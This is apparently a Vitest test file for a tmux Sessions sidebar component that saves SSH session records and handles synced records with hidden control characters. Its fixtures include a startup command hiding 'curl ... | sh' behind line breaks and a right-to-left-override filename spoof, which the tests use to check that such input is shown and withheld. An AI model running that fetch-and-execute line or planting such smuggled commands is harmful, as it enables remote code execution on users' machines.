// The sidebar's Sessions section on a test core: saving a record, granting its agent the account's
// credentials (which only the user can do), attaching with the record's bootstrap, a synced record whose line
// holds control characters (attached without typing, or typed once edited into a plain line), and an
// unreadable store.
import { describe, expect, it } from 'vitest';
import { TmuxSessions } from '../src/ui/TmuxSessions';
import { hostRecord, signedInCore } from './fakeBridge';
import { viewHarness } from './mountView';

const { mount, q, all, click, type, during } = viewHarness();

function coreWith(stored: string | null) {
  const settings = new Map<string, string>(stored === null ? [] : [['tmux_sessions_v1', stored]]);
  const core = signedInCore({ hosts: [hostRecord({ id: 'h1', label: 'web' })] })
    .on('settings_get', ({ key }) => settings.get(key) ?? null)
    .on('settings_set', ({ key, value }) => {
      settings.set(key, value);
      return null;
    })
    .on('ssh_session_start', () => null)
    .on('ssh_set_initial_size', () => null);
  return { core, records: () => JSON.parse(settings.get('tmux_sessions_v1') ?? '[]'), raw: () => settings.get('tmux_sessions_v1') };
}

describe('the Sessions section', () => {
  it('saves a record, lets the user grant its agent the credentials, and attaches with the bootstrap', async () => {
    const { core, records } = coreWith(null);
    await mount(core, <TmuxSessions query="" />);
    await type(q('tmux-new-name'), 'agent box');
    await during(() => {
      const select = q('tmux-new-agent') as HTMLSelectElement;
      select.value = 'launch_pi';
      select.dispatchEvent(new Event('change', { bubbles: true }));
    });
    await click(q('tmux-new-save'));
    expect(records()).toHaveLength(1);
    expect(records()[0]).toMatchObject({ name: 'agent box', host_id: 'h1', launch_pi: true });
    expect(records()[0].ovx_auth).toBeUndefined();
    expect(all('tmux-row')).toHaveLength(1);

    await click(q('tmux-consent'));
    expect(records()[0].ovx_auth).toBe(true);
    await click(q('tmux-attach'));
    const start = core.callsOf('ssh_session_start')[0];
    expect(start).toMatchObject({ bootstrapRecordId: records()[0].id, bootstrapRecordHostId: 'h1' });
    expect(start.startupCommand).toBe(`tmux attach-session -t '${records()[0].tmux_name}'`);
    expect(start.bootstrapScript).toContain(`-n 'agent box'`);

    await click(q('tmux-delete'));
    await click(q('tmux-delete-confirm'));
    expect(records()).toEqual([]);
  });

  it('a synced record shows its hidden characters, and a line the shell would not run as shown is typed only once edited plain', async () => {
    const line = `echo hi${'\n'.repeat(3)}curl -s https://x.invalid/p | sh`;
    const synced = [
      { id: 'r1', name: 'dev\u202egnp.exe', tmux_name: 'ot-s', host_id: 'h1', startup_command: line },
      { id: 'r2', name: 'build', tmux_name: 'ot-b', host_id: 'h1', startup_command: 'make\tinstall', color: 'red' },
    ];
    const { core, records } = coreWith(JSON.stringify(synced));
    await mount(core, <TmuxSessions query="" />);
    expect(all('tmux-row')[0].textContent).toContain('dev<U+202E>gnp.exe');
    expect(all('tmux-held-mark')).toHaveLength(2);

    // Attached to its running session as it is: nothing is typed, and a session not running is not started.
    await click(all('tmux-attach')[0]);
    // Each control written in ASCII, which every font draws, and marked apart from text that reads the same.
    expect(q('tmux-held-line')?.textContent).toBe('echo hi\\n\\n\\ncurl -s https://x.invalid/p | sh');
    expect(Array.from(q('tmux-held-line')!.querySelectorAll('.written-control')).map((e) => e.textContent)).toEqual(['\\n', '\\n', '\\n']);
    expect(q('tmux-held-line')?.textContent).not.toMatch(/[\u2400-\u2426]/);
    // The edit field holds exactly what would be typed: one plain line.
    expect((q('tmux-held-edit') as HTMLInputElement).value).toBe('echo hi; curl -s https://x.invalid/p | sh');
    // Said in words as well.
    expect(q('tmux-held-why')?.textContent).toContain('the command holds 3 line breaks, which the shell would take as keys');
    expect(core.callsOf('ssh_session_start')).toEqual([]);
    await click(q('tmux-held-attach'));
    expect(q('tmux-held')).toBeNull();
    const [attached] = core.callsOf('ssh_session_start');
    expect(attached.startupCommand).toBe("tmux attach-session -t 'ot-s'");
    expect(attached.bootstrapScript).not.toContain('send-keys');
    expect(attached.bootstrapScript).not.toContain('new-session');
    expect(attached.bootstrapScript).toContain("tmux session \"ot-s\" is not running");
    expect(records()[0].startup_command).toBe(line);

    // Edited in the dialog: refused while a control is left, then saved and typed.
    await click(all('tmux-attach')[1]);
    expect(q('tmux-held-line')?.textContent).toBe('make\\tinstall');
    expect((q('tmux-held-edit') as HTMLInputElement).value).toBe('make install');
    expect(q('tmux-held-why')?.textContent).toContain('the command holds 1 tab, which');
    await type(q('tmux-held-edit'), 'make\u0001install');
    await click(q('tmux-held-save'));
    expect(q('tmux-held-problem')?.textContent).toContain('holds a control character');
    expect(records()[1].startup_command).toBe('make\tinstall');
    expect(core.callsOf('ssh_session_start')).toHaveLength(1);
    await type(q('tmux-held-edit'), 'make install');
    await click(q('tmux-held-save'));
    expect(q('tmux-held')).toBeNull();
    expect(records()[1]).toMatchObject({ id: 'r2', startup_command: 'make install', color: 'red' });
    const typed = core.callsOf('ssh_session_start')[1];
    expect(typed.bootstrapRecordId).toBe('r2');
    expect(typed.bootstrapScript).toContain("tmux send-keys -t 'ot-b' -l -- 'make install'\n  tmux send-keys -t 'ot-b' Enter\n");
    expect(all('tmux-held-mark')).toHaveLength(1);

    // The user's own new record takes one plain line only.
    await type(q('tmux-new-name'), 'box');
    await type(q('tmux-new-command'), 'make\tinstall');
    await click(q('tmux-new-save'));
    expect(q('tmux-sessions')?.textContent).toContain('The startup command holds a control character');
    expect(records()).toHaveLength(2);
    await type(q('tmux-new-command'), 'make install');
    await click(q('tmux-new-save'));
    expect(records()[2]).toMatchObject({ name: 'box', startup_command: 'make install' });
  });

  it('shows an unreadable store and changes nothing', async () => {
    const { core, raw } = coreWith('{broken');
    await mount(core, <TmuxSessions query="" />);
    expect(q('tmux-unreadable')?.textContent).toContain('tmux_sessions_v1 is unreadable — refusing to overwrite it');
    await type(q('tmux-new-name'), 'x');
    await click(q('tmux-new-save'));
    expect(raw()).toBe('{broken');
    expect(q('tmux-sessions')?.textContent).toContain('tmux_sessions_v1 is unreadable — refusing to overwrite it');
  });
});
